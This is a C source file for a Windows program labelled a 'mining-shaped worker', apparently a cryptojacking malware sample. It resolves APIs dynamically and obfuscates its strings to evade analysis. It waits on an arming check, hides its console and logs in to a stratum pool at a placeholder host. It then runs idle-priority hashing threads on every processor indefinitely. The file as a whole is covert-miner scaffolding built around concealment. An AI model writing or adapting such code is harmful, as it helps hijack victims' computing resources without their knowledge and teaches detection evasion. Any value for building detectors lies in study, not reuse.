/* Mining-shaped worker: hides its console, logs in to a stratum pool and
 * runs one low-priority hashing thread per processor. */
#include "fin.h"

#include <winsock2.h>

#define APIS(X)                                                                        \
  X(kernel32, HWND, GetConsoleWindow, (void))                                          \
  X(user32, BOOL, ShowWindow, (HWND, int))                                             \
  X(kernel32, void, GetSystemInfo, (LPSYSTEM_INFO))                                    \
  X(kernel32, HANDLE, CreateThread, (LPSECURITY_ATTRIBUTES, SIZE_T, LPTHREAD_START_ROUTINE, LPVOID, DWORD, LPDWORD)) \
  X(kernel32, BOOL, SetThreadPriority, (HANDLE, int))                                  \
  X(ws2_32, int, WSAStartup, (WORD, LPWSADATA))                                        \
  X(ws2_32, SOCKET, socket, (int, int, int))                                           \
  X(ws2_32, int, connect, (SOCKET, const struct sockaddr *, int))                      \
  X(ws2_32, int, send, (SOCKET, const char *, int, int))                               \
  X(ws2_32, struct hostent *, gethostbyname, (const char *))
FIN_TABLE(APIS)

static volatile LONG shares;

static DWORD WINAPI hash_loop(LPVOID seed) {
  uint32_t s[8] = {(uint32_t)(uintptr_t)seed, 0x6a09e667, 0xbb67ae85, 0x3c6ef372};
  for (uint64_t nonce = 0;; nonce++) {
    for (int r = 0; r < 64; r++) s[r & 7] = (s[(r + 1) & 7] << 7 | s[(r + 1) & 7] >> 25) ^ (s[r & 7] + (uint32_t)nonce);
    if ((s[0] & 0xFFFFF) == 0) InterlockedIncrement(&shares);
  }
  return 0;
}

int fin_main(int argc, char **argv) {
  char pool[64], login[160];
  WSADATA w;
  SYSTEM_INFO si;
  struct sockaddr_in sa = {.sin_family = AF_INET, .sin_port = 0x050D}; /* 3333 */
  const char *user = argc > 1 ? argv[1] : "worker01";
  if (!api_load()) return 2;
  if (!fin_armed()) return 0;
  A.ShowWindow(A.GetConsoleWindow(), SW_HIDE);
  A.WSAStartup(MAKEWORD(2, 2), &w);
  struct hostent *h = A.gethostbyname(fin_str(FIN_T(pool, "pool.example.test"), pool, sizeof pool));
  SOCKET s = A.socket(AF_INET, SOCK_STREAM, 0);
  if (h) memcpy(&sa.sin_addr, h->h_addr_list[0], 4);
  if (A.connect(s, (struct sockaddr *)&sa, sizeof sa) == 0) {
    int n = snprintf(login, sizeof login,
                     "{\"id\":1,\"method\":\"mining.subscribe\",\"params\":[\"%s\",\"x\"]}\n", user);
    A.send(s, login, n, 0);
  }
  A.GetSystemInfo(&si);
  for (DWORD i = 0; i < si.dwNumberOfProcessors; i++) {
    HANDLE t = A.CreateThread(NULL, 0, hash_loop, (LPVOID)(uintptr_t)i, 0, NULL);
    A.SetThreadPriority(t, THREAD_PRIORITY_IDLE);
  }
  for (;;) Sleep(60000);
}
